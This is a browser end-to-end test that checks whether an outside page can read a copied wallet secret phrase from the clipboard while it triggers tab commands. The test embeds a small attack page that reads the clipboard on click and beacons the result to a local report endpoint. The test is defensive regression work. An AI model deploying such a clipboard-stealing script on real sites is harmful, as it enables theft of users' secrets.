// The real browser under Xvfb and an outside page from a loopback server that tries to read the
// clipboard: in the click that posts a tab command open to every page ("newtab", "back",
// "closetab"), which turns the page view to a built-in page while the outside document still
// runs, it asks for the clipboard's text. A secret copied from a built-in page is on the
// clipboard; the outside page never gets it, and the person still pastes it into a built-in page
// with Ctrl+V.
#include <gtest/gtest.h>

#include "kit/browser_driver.h"
#include "kit/fake_http.h"
#include "kit/temp_dir.h"
#include "kit/x_window.h"

using namespace ombrix::testkit;
using nlohmann::json;
using std::chrono::seconds;

namespace {

const std::string kLocal = "ombrix://ombrix.localhost";
const std::string kSecret = "legal winner thank year wave sausage worth useful legal winner thank yellow";

// A built-in page with a field to paste into.
const char* kPastePage = R"HTML(<!doctype html><meta charset="utf-8"><title>Paste test</title>
<script src="/ipc.js"></script>
<body style="margin:0;background:#0e0e0e"><textarea id="box" style="position:fixed;left:0;top:0;width:600px;height:300px"></textarea></body>)HTML";

// The outside page: one click anywhere posts the command of its query and reads the clipboard,
// and reports what it got with a beacon (which outlives the document).
const char* kAttackPage = R"HTML(<!doctype html><meta charset="utf-8"><title>Attack</title>
<body style="margin:0;background:#345;height:100vh"><script>
  const cmd = new URLSearchParams(location.search).get('cmd');
  const report = (what) => navigator.sendBeacon('/report', what);
  document.addEventListener('click', () => {
    window.ipc.postMessage(JSON.stringify({cmd}));
    try {
      navigator.clipboard.readText().then((t) => report('text:' + t), (e) => report('refused:' + e.name));
    } catch (e) { report('threw:' + e.name); }
  });
</script></body>)HTML";

int toolbar_tabs(BrowserProcess& b) {
  try {
    return b.eval("toolbar", "return document.querySelectorAll('button.tab').length;").get<int>();
  } catch (const std::exception&) {
    return -1;
  }
}

std::string page_address(BrowserProcess& b) {
  try {
    return b.eval("page", "return location.href + ' ' + document.readyState").get<std::string>();
  } catch (const std::exception&) {
    return "";
  }
}

}  // namespace

TEST(ClipboardE2E, AnOutsidePageGetsNoClipboardTextWhileATabCommandTurnsItsViewToABuiltInPage) {
  TempDir dir;
  FakeHttp site;
  site.on("GET", "/attack.html", FakeResponse{.status = 200, .headers = {{"Content-Type", "text/html"}}, .body = kAttackPage});
  site.on("POST", "/report", FakeResponse{.status = 204});
  BrowserProcess b({.data_base = dir.path()});
  b.wait_loaded();
  b.call(json{{"op", "serve"}, {"path", "/paste.html"}, {"body", kPastePage}});

  // A built-in page copies the secret, as the wallet's "Copy secret" does.
  const std::string paste = kLocal + "/paste.html";
  ASSERT_TRUE(b.load_and_wait(paste));
  ASSERT_EQ(b.eval("page", "await navigator.clipboard.writeText(" + json(kSecret).dump() + "); return true;"), true);

  // A second tab, opened as a built-in page's Ctrl+T does; its closing shows the first tab's
  // built-in page again, and so does "back" in the first tab, and "newtab" the new tab's home page.
  b.eval("page", "return ombrix.send({cmd: 'newtab'});");
  ASSERT_TRUE(BrowserProcess::wait_until([&] { return toolbar_tabs(b) == 2; }, seconds(60))) << toolbar_tabs(b);
  const char* commands[] = {"closetab", "back", "newtab"};
  const int tabs_after[] = {1, 1, 2};
  for (size_t n = 0; n < std::size(commands); ++n) {
    const std::string cmd = commands[n];
    SCOPED_TRACE(cmd);
    const std::string attack = site.url() + "/attack.html?cmd=" + cmd;
    ASSERT_TRUE(b.load_and_wait(attack)) << page_address(b);
    // A real click of the person, in the page view (it starts at 64, 84 of the window).
    ASSERT_TRUE(click_in_window("OMBRIX", 500, 400));
    ASSERT_TRUE(BrowserProcess::wait_until([&] { return site.count("POST", "/report") == n + 1; }, seconds(60)))
        << "no report from the page; it shows " << page_address(b);
    const std::string got = site.journal().back().body;
    EXPECT_EQ(got.find(kSecret), std::string::npos) << got;
    EXPECT_TRUE(got.starts_with("refused:")) << got;
    // The command itself went through: the view left the outside page for a built-in one.
    EXPECT_TRUE(BrowserProcess::wait_until(
        [&] { return page_address(b).starts_with(kLocal) && toolbar_tabs(b) == tabs_after[n]; }, seconds(60)))
        << page_address(b) << ", " << toolbar_tabs(b) << " tabs";
  }

  // The secret is still on the clipboard, and the person pastes it into a built-in page.
  ASSERT_TRUE(b.load_and_wait(paste));
  ASSERT_TRUE(click_in_window("OMBRIX", 64 + 100, 84 + 100));
  ASSERT_TRUE(BrowserProcess::wait_until(
      [&] { return b.eval("page", "return document.activeElement && document.activeElement.id") == "box"; },
      seconds(60)));
  ASSERT_TRUE(command_output("timeout 30 xdotool key ctrl+v"));
  EXPECT_TRUE(BrowserProcess::wait_until(
      [&] { return b.eval("page", "return document.getElementById('box').value") == kSecret; }, seconds(60)))
      << b.eval("page", "return document.getElementById('box').value");
  EXPECT_EQ(b.close(), 0);
}
